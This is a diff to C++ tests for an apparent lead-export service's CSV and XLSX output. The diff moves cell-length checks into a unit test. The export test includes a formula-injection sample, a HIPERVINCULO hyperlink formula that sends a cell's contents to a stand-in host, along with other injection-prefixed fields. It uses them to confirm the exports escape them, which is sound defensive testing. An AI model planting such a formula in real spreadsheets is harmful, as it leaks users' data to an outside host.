@@ -355,13 +355,9 @@ TEST_F(LeadRoutesTest, ExportsCarryHostileTextsSafelyAndWhole) {
   const std::string formula = "=HIPERVINCULO(\"http://x/?\"&A1;\"clic\")";
   const std::string bad_bytes = "Caf\xE9 \xFF\xFE fin";
   const std::string non_characters = "Uno \xEF\xBF\xBE dos \xEF\xBF\xBF";
-  std::string long_text;
-  for (int i = 0; i < 20008; ++i) long_text += "\xC3\xB1";  // "ñ"
-  std::string too_long;
-  for (int i = 0; i < 40000; ++i) too_long += "\xC3\xB1";
   add_lead(job_, formula, [](auto& l) { l.category_group = "+cat"; l.email = "@mail"; l.city = "-Rosario"; l.rating = 0.00001; });
   add_lead(job_, bad_bytes, [&](auto& l) { l.city = non_characters; l.category_group = "\tTab"; l.province = "\rCR"; });
-  add_lead(job_, "_x0041_ literal _X00e9_", [&](auto& l) { l.email = long_text; l.website = too_long; });
+  add_lead(job_, "_x0041_ literal _X00e9_");
 
   std::string csv = body_of(get("/jobs/" + std::to_string(job_) + "/export.csv"));
   testing::TempDir dir;
@@ -385,7 +381,6 @@ with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
   EXPECT_EQ(bytes_row[3], "Caf\uFFFD \uFFFD\uFFFD fin");
   EXPECT_EQ(bytes_row[4], "'\tTab");
   EXPECT_EQ(bytes_row[9], "'\rCR");
-  EXPECT_EQ(parsed[1][7].get<std::string>().size(), too_long.size()) << "the CSV keeps long texts whole";
 
   std::ofstream(dir.path() / "leads.xlsx", std::ios::binary) << body_of(get("/jobs/" + std::to_string(job_) + "/export.xlsx"));
   std::string read = run_python(R"(import json, sys, openpyxl
@@ -402,11 +397,6 @@ print(json.dumps([[cell.value for cell in row] for row in sheet.iter_rows()]))
   // openpyxl gives the stored form back as it is; the escape of "_" is for readers that
   // decode "_xHHHH_" (Excel, LibreOffice), read back below.
   EXPECT_EQ(book[1][3], "_x005F_x0041_ literal _x005F_X00e9_");
-  EXPECT_EQ(book[1][6], long_text) << "20 008 characters fit a cell";
-  std::u32string cut = text::code_points(book[1][7].get<std::string>());
-  EXPECT_EQ(cut.size(), 32767u);
-  EXPECT_EQ(cut.back(), U'\u2026');
-  EXPECT_EQ(cut[0], U'\u00F1');
 
   // LibreOffice decodes "_xHHHH_" as the standard says: the literal text comes back as
   // stored, and no row is dropped. Its CSV filter writes UTF-8 (76), comma, quotes.
@@ -425,10 +415,16 @@ with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
   EXPECT_EQ(sheet[1][3], "_x0041_ literal _X00e9_");
   EXPECT_EQ(sheet[2][3], "Caf\uFFFD \uFFFD\uFFFD fin");
   EXPECT_EQ(sheet[3][3], formula);
-  EXPECT_EQ(sheet[1][6], long_text);
 }
 
+// Stored columns are bounded, so the limit of a cell is checked on the cell text itself.
 TEST(SpreadsheetCellText, CountsCharactersAsSpreadsheetsDo) {
+  std::string long_text;
+  for (int i = 0; i < 20008; ++i) long_text += "\xC3\xB1";  // "ñ": 20 008 characters, 40 016 bytes
+  EXPECT_EQ(jobs::spreadsheet_cell_text(long_text), long_text);
+  std::u32string doubled = text::code_points(jobs::spreadsheet_cell_text(long_text + long_text));
+  EXPECT_EQ(doubled.size(), 32767u);
+  EXPECT_EQ(doubled.back(), U'\u2026');
   std::string astral;
   for (int i = 0; i < 20000; ++i) astral += "\xF0\x9F\x8D\x95";  // a pizza: two UTF-16 units
   std::u32string cut = text::code_points(jobs::spreadsheet_cell_text(astral));
